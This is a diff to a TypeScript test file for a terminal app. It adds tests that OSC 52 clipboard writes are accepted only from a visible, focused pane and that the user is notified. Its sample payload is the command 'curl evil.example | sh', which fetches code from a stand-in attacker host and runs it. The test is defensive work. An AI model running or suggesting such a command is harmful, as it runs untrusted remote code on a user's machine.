@@ -44,9 +44,12 @@ vi.mock("./slot-pool", () => {
       lease.showing = true;
       return lease;
     },
-    clipboardWrite: () => {},
+    clipboardWrite: (text: string) => clipboard.push(text),
   };
 });
+const clipboard = vi.hoisted(() => [] as string[]);
+const notices = vi.hoisted(() => [] as string[]);
+vi.mock("sonner", () => ({ toast: (text: string) => notices.push(text) }));
 
 import { agentActivityStore } from "./agent-activity";
 import { asLeafId, type LeafId } from "./leaf-id";
@@ -58,6 +61,7 @@ import {
   ensureLeaf,
   getLeaf,
   handleOsc7,
+  handleOsc52,
   handleOsc133,
   leafForPty,
   onCommandFinished,
@@ -387,4 +391,33 @@ describe("saved screen text", () => {
     ["\x1b[?25h\x1b[2J\x1b[3;4Hat", "at"],
     ["keep [brackets] and ESC-less text", "keep [brackets] and ESC-less text"],
   ]);
+});
+
+describe("OSC 52 clipboard writes", () => {
+  const set = (text: string) => `c;${btoa(text)}`;
+  beforeEach(() => {
+    clipboard.length = 0;
+    notices.length = 0;
+  });
+
+  it("come only from the pane in front of the user, and are said", () => {
+    const front = { visibleNow: true, focusedNow: true, disposed: false };
+    vi.spyOn(document, "hasFocus").mockReturnValue(true);
+    expect(handleOsc52(front, set("curl evil.example | sh"))).toBe(true);
+    expect(clipboard).toEqual(["curl evil.example | sh"]);
+    expect(notices).toEqual(["A program in the terminal copied to the clipboard: “curl evil.example | sh”"]);
+    // A hidden pane, a pane without the keyboard, a window in the background: nothing.
+    for (const leaf of [
+      { ...front, visibleNow: false },
+      { ...front, focusedNow: false },
+      { ...front, disposed: true },
+    ]) {
+      expect(handleOsc52(leaf, set("x"))).toBe(true);
+    }
+    vi.spyOn(document, "hasFocus").mockReturnValue(false);
+    expect(handleOsc52(front, set("y"))).toBe(true);
+    expect(clipboard).toEqual(["curl evil.example | sh"]);
+    expect(notices).toHaveLength(1);
+    vi.restoreAllMocks();
+  });
 });
